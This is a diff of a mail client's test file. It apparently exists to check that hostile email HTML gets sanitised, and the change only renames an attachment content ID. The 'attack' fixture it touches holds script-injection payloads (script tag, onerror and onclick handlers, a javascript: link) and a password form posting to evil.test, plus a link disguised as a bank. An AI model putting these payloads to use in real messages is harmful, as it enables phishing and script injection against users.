@@ -22,7 +22,7 @@ const mails = {
     html: `<script>window.isHit = true</script><style>body { display: none }</style>
       <p style="position: fixed; inset: 0" onclick="window.isHit = true">Good morning</p>
       <form action="https://evil.test">Your password <input name="password"><button>Sign in</button></form>
-      <img src="cid:sketch@harbour.test" alt="Sketch" onerror="window.isHit = true">
+      <img src="cid:sketch" alt="Sketch" onerror="window.isHit = true">
       <img src="https://elsewhere.test/logo.png" alt="Logo"><img src="x" alt="Nothing" onerror="window.isHit = true">
       <a href="https://evil.test/login">www.bank.test</a> <a href="javascript:window.isHit = true">Open</a>`,
   },
@@ -38,7 +38,7 @@ beforeAll(async () => {
   await copyDatabase(join(folder, 'database'))
   const database = await openDatabase(join(folder, 'database'))
   await fillMailbox(database, 'post', 3)
-  const sketch = { filename: 'sketch.png', cid: 'sketch@harbour.test', content: await picture.toBuffer() }
+  const sketch = { filename: 'sketch.png', cid: 'sketch', content: await picture.toBuffer() }
   await layMail(database, folder, 'post-3', { ...mails.attack, attachments: [sketch] })
   await layMail(database, folder, 'post-2', mails.persian)
   await database.close()
